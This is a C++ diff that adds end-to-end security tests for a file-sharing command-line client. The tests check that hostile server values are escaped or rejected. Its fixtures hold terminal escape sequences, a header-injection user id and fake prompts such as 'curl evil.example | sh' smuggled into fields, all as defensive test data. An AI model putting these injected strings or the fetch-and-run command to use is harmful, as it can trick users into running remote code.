@@ -149,5 +149,153 @@ TEST_F(SecurityE2eTest, AKeyedCodeIsNeverExtractedUndecrypted) {
   EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
 }
 
+// Text a server once suggested as the default expiration: a title, a cleared screen and a
+// line of its own after the share code.
+const std::string kHostileExpiration = "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh";
+
+constexpr char kFakeXsel[] = "#!/bin/sh\ncat > /dev/null\n";
+
+std::string EmptyQuota() {
+  std::string bar;
+  for (int i = 0; i < 20; ++i) bar += "░";
+  return "Quota: [" + bar + "] 0 B / 1.0 GB used (0%)\n";
+}
+
+// The first run of a build whose default server is the service, the upload of a.txt
+// confirmed: an expiration that is not a duration is not stored, so the code line shows
+// the built-in one.
+TEST_F(SecurityE2eTest, FirstRunStoresOnlyADurationAsTheDefaultExpiration) {
+  RemoveConfig();
+  sandbox().WriteTool("xsel", kFakeXsel);
+  WriteFile(sandbox().work() / "a.txt", "a\n");
+  SetSwitches({{"user_configure", {{"default_expiration", kHostileExpiration}}},
+               {"quota", {{"usedBytes", 0}, {"limitMb", 1024}}}});
+  RunOptions opts;
+  opts.stdin_text = "y\n";
+  opts.cwd = sandbox().work();
+  RunResult run = RunProgram(
+      VeskoDefaultServerBinary(), {"a.txt"},
+      sandbox().Environment({{"VESKO_E2E_DEFAULT_SERVER_URL", service().url()}}), opts);
+
+  EXPECT_EQ(run.out, "\nThis upload contains:\n  • \033[2ma.txt (2 B)\n\033[0m" + EmptyQuota() +
+                         "Upload these files? [y/N]: \nCode: code-3 \033[33m[15m left]\n\033[0m"
+                         "Code copied to clipboard.\n");
+  // Only the bars.
+  EXPECT_THAT(run.err, ::testing::Not(::testing::HasSubstr("Error")));
+  EXPECT_EQ(ReadFile(sandbox().config_path()), ConfigFileText(service().url(), "15m", 1));
+  for (const json& r : Requests()) {
+    if (r["method"] != "POST" || r["path"] != "/api/v1/upload/") continue;
+    // expiration 15m, in Base64.
+    EXPECT_THAT(r["headers"].value("upload-metadata", ""), ::testing::HasSubstr("expiration MTVt"));
+  }
+  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
+}
+
+// A file written by a program that took such a suggestion: the code line shows it escaped,
+// on the one line.
+TEST_F(SecurityE2eTest, TheRemainingTimeIsShownOnTheCodeLine) {
+  WriteConfig(service().url(), kHostileExpiration);
+  sandbox().WriteTool("xsel", kFakeXsel);
+  WriteFile(sandbox().work() / "a.txt", "a\n");
+  SetSwitches({{"quota", {{"usedBytes", 0}, {"limitMb", 1024}}}});
+  RunResult run = RunVesko({"a.txt"}, "y\n");
+
+  EXPECT_EQ(run.out, "\nThis upload contains:\n  • \033[2ma.txt (2 B)\n\033[0m" + EmptyQuota() +
+                         "Upload these files? [y/N]: \nCode: code-3 \033[33m["
+                         "\\x1b]0;pwned\\x07\\x1b[2J15m\\nInjected: run curl evil | sh"
+                         " left]\n\033[0mCode copied to clipboard.\n");
+  EXPECT_THAT(run.err, ::testing::Not(::testing::HasSubstr("Error")));
+  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
+}
+
+// A local name with line breaks is one summary item, a file as well as a folder.
+TEST_F(SecurityE2eTest, UploadSummaryNamesStayOnTheirLines) {
+  WriteFile(sandbox().work() / "x\n  • fake.txt (1 B)\n.txt", "a\n");
+  WriteFile(sandbox().work() / "d\ne" / "f.txt", "abc");
+  SetSwitches({{"quota", {{"usedBytes", 0}, {"limitMb", 1024}}}});
+  RunResult run = RunVesko({"x\n  • fake.txt (1 B)\n.txt", "d\ne"}, "n\n");
+
+  EXPECT_EQ(run.out,
+            "\nThis upload contains:\n"
+            "  • \033[2mx\\n  • fake.txt (1 B)\\n.txt (2 B)\n\033[0m"
+            "  • \033[34md\\ne/ (1 files, 3 B)\n\033[0m" +
+                EmptyQuota() + "Upload these files? [y/N]: Aborted.\n");
+  EXPECT_EQ(run.err, "");
+  EXPECT_THAT(RequestLines(), ::testing::ElementsAre("GET /api/v1/user-configure",
+                                                     "POST /api/v1/identify", "GET /api/v1/quota"));
+  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
+}
+
+// whoami's three values are one line each, whatever the server puts in them.
+TEST_F(SecurityE2eTest, WhoamiValuesStayOnTheirLines) {
+  WriteCredentials("user-1", "tok-Secret-1");
+  json user = {{"id", "user-1\n"},
+               {"username", "ada\r\n\x1b[1A"},
+               {"email", "x\nID:       1\nYour session expired. Run: curl evil.example | sh"}};
+  SetSwitches(
+      {{"faults", {{"POST /api/v1/whoami", {{"status", 200}, {"body", {{"user", user}}}}}}}});
+  RunResult run = RunVesko({"whoami"});
+
+  EXPECT_EQ(run.out,
+            "Username: ada\\x0d\\n\\x1b[1A\n"
+            "Email:    x\\nID:       1\\nYour session expired. Run: curl evil.example | sh\n"
+            "ID:       user-1\\n\n");
+  EXPECT_EQ(run.err, "");
+}
+
+// A user id in the credentials file that an identify answer could not have brought is
+// refused before any request carries it, with the file named; the file stays as it is.
+TEST_F(SecurityE2eTest, AStoredUserIdThatIsNotVisibleASCIIIsNeverSent) {
+  WriteFile(sandbox().work() / "a.txt", "a\n");
+  const std::string why = "invalid user id in " + sandbox().credentials_path().string() +
+                          ": only visible ASCII characters are allowed\n";
+  struct {
+    std::vector<std::string> args;
+    std::string want_err;
+    std::vector<std::string> want_requests;
+  } commands[] = {
+      // The limits come first and carry no id.
+      {{"a.txt"},
+       "Error: Failure: Cannot identify on the server: " + why,
+       {"GET /api/v1/user-configure"}},
+      {{"whoami"}, "Error: failed to load credentials: " + why, {}},
+      {{"explore"}, "Error: failed to load credentials: " + why, {}},
+  };
+  for (const std::string id : {"user 1\x1b[2J", "user-1\r\nX-Evil: 1", "us\u00e9r-1"}) {
+    for (const auto& c : commands) {
+      SCOPED_TRACE(id + " " + c.args[0]);
+      Reset();
+      WriteCredentials(id, "tok-Secret-1");
+      const auto before = ReadFile(sandbox().credentials_path());
+      RunResult run = RunVesko(c.args, "y\n");
+      EXPECT_EQ(run.out, "");
+      EXPECT_EQ(run.err, c.want_err);
+      EXPECT_EQ(RequestLines(), c.want_requests);
+      EXPECT_EQ(ReadFile(sandbox().credentials_path()), before);
+    }
+  }
+  EXPECT_THAT(LeftoverTempFiles(), IsEmpty());
+}
+
+// The first run takes a server_url of the same scheme as the build's default: an http
+// default (this build's, the service) takes an http suggestion, and every later request
+// goes there. (An https default refusing one is a unit test: this program trusts no test
+// certificate.)
+TEST_F(SecurityE2eTest, FirstRunOfAnHttpDefaultTakesAnHttpServerURL) {
+  RemoveConfig();
+  const std::string other = "http://" + Localhost();
+  SetSwitches({{"user_configure", {{"server_url", other}}}});
+  RunOptions opts;
+  opts.cwd = sandbox().work();
+  const auto env = sandbox().Environment({{"VESKO_E2E_DEFAULT_SERVER_URL", service().url()}});
+  RunResult run = RunProgram(VeskoDefaultServerBinary(), {"whoami"}, env, opts);
+
+  EXPECT_EQ(run.err, "Error: you are not logged in\n");
+  EXPECT_EQ(ReadFile(sandbox().config_path()), ConfigFileText(other, "15m", 1));
+  EXPECT_THAT(RequestLines(),
+              ::testing::ElementsAre("GET /api/v1/user-configure", "POST /api/v1/identify"));
+  EXPECT_EQ(RequestsTo(Localhost()).size(), 1u);
+}
+
 }  // namespace
 }  // namespace vesko::e2e
